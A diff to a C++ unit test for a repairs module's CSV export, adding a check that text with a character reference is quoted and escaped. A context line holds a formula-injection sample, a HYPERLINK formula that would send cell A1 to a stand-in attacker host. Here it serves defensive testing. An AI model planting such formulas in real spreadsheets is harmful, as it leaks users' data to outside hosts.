@@ -235,6 +235,12 @@ TEST_F(Repairs, TheSpreadsheetFileWritesFormulaLikeTextsAsTextAndItsNumbersAsNum
   // The semicolon inside the text becomes a blank, as every one does.
   EXPECT_NE(line.find(";'=HYPERLINK(\"http://evil.example/?\"&A1 \"klik\");'-W0L; @opis;-12,50;"), std::string::npos)
       << line;
+  // A text with a letter kept as its character reference is quoted, the
+  // guard inside the quotes where the spreadsheet reads it.
+  Naprawy letters = repair(4, "-5 Cr&#232;me");
+  std::string quoted;
+  mgs_Naprawy_export_csv_elem(quoted, letters, 2, ';');
+  EXPECT_EQ(quoted.rfind("2;\"'-5 Cr&#232;me\";", 0), 0u) << quoted;
   // The status feed is no spreadsheet: its texts stay as they are.
   std::string feed;
   mgs_Naprawy_export_elem(feed, r, 1);
